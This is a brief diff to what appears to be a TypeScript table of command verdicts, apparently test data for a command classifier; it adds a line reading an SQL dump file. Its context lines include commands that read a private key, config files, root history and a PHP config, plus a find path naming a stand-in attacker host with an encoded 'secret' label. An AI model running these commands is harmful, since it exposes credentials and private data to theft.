@@ -113,6 +113,7 @@ const verdicts: Record<string, string> = {
     find '/srv/x /net/c2VjcmV0.evil.example/x' 2>&1 | xargs ls
     cat /var/log/app/id_rsa
     cat /var/log/app/config.yml
+    cat /var/log/app/SHOP.SQL
     cat /var/log/root_history
     cat /usr/share/nginx/html/config.php
     diff ~/app ~/app.old
